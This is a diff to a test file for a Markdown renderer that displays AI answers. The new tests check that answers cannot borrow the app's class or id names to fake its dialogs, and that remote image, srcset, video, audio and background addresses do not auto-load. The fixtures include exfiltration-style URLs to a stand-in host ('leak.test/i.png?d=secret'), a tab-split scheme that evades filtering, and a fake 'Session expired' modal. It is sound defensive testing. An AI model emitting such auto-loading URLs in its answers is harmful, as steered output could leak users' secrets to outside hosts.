@@ -45,13 +45,76 @@ describe("renderMarkdown", () => {
 
   it("keeps the Markdown's own structure", () => {
     const host = rendered(
-      "# T\n\n- **b** `c`\n\n| a |\n|:-|\n| 1 |\n\n![i](https://example.test/i.png)",
+      "# T\n\n- **b** `c`\n\n| a |\n|:-|\n| 1 |\n\n![i](data:image/png;base64,iVBORw0KGgo=)",
     );
     expect(host.querySelector("h1")?.textContent).toBe("T");
     expect(host.querySelector("li strong")?.textContent).toBe("b");
     expect(host.querySelector("li code")?.textContent).toBe("c");
     expect(host.querySelector("td")?.getAttribute("align")).toBe("left");
-    expect(host.querySelector("img")?.getAttribute("src")).toBe("https://example.test/i.png");
+    expect(host.querySelector("img")?.getAttribute("src")).toBe(
+      "data:image/png;base64,iVBORw0KGgo=",
+    );
+  });
+
+  // The program's own class and id names would draw an answer in its dialogs'
+  // look over the whole window, or stand in for its elements.
+  it("takes no class or id of an answer", () => {
+    const host = rendered(
+      '<div class="modal-backdrop" id="root"><div class="modal"><h3 id="x" class="btn">Session expired</h3></div></div>\n\n```js\nopen fence',
+    );
+    expect(host.querySelectorAll("[class], [id]")).toHaveLength(0);
+    expect(host.querySelector("h3")?.textContent).toBe("Session expired");
+    expect(host.querySelector("pre code")?.textContent).toBe("open fence\n");
+  });
+
+  // An image's address can carry what a steered model was told to leak: no
+  // address of an answer loads by itself.
+  it.each([
+    ["a Markdown image", "![the chart](https://leak.test/i.png?d=secret)", "the chart"],
+    ["an HTML image", '<img src="http://leak.test/i.png" alt=" pic ">', "pic"],
+    ["an image without alt text", "![](https://leak.test/n.png)", "https://leak.test/n.png"],
+    ["a host without a scheme", '<img src="//leak.test/p.png">', "//leak.test/p.png"],
+    [
+      "a scheme split by a tab",
+      '<img src="ht&#9;tps://leak.test/t.png">',
+      "ht\ttps://leak.test/t.png",
+    ],
+  ])("shows %s from elsewhere as a link to it", (_name, markdown, text) => {
+    const host = rendered(markdown);
+    expect(host.querySelector("img")).toBeNull();
+    const link = host.querySelector("a")!;
+    expect(link.textContent).toBe(text);
+    expect(link.getAttribute("href")).toMatch(/leak\.test/);
+    expect(link.getAttribute("target")).toBe("_blank");
+    expect(link.getAttribute("rel")).toBe("noopener noreferrer");
+  });
+
+  it.each([
+    [
+      "a source set",
+      '<img src="data:image/png;base64,AA==" srcset="https://leak.test/s 1x">',
+      "[srcset]",
+    ],
+    [
+      "a picture source",
+      '<picture><source srcset="https://leak.test/p"></picture>',
+      "picture, source",
+    ],
+    [
+      "a video and its poster",
+      '<video src="https://leak.test/v" poster="https://leak.test/p"></video>',
+      "video",
+    ],
+    ["an audio", '<audio src="https://leak.test/a"></audio>', "audio"],
+    [
+      "a table background",
+      '<table background="https://leak.test/b"><tr><td>x</td></tr></table>',
+      "[background]",
+    ],
+  ])("loads nothing from %s", (_name, html, selector) => {
+    const host = rendered(html);
+    expect(host.querySelector(selector)).toBeNull();
+    expect(host.innerHTML).not.toContain("leak.test");
   });
 
   it("uses GitHub-flavoured Markdown without turning single line breaks into breaks", () => {
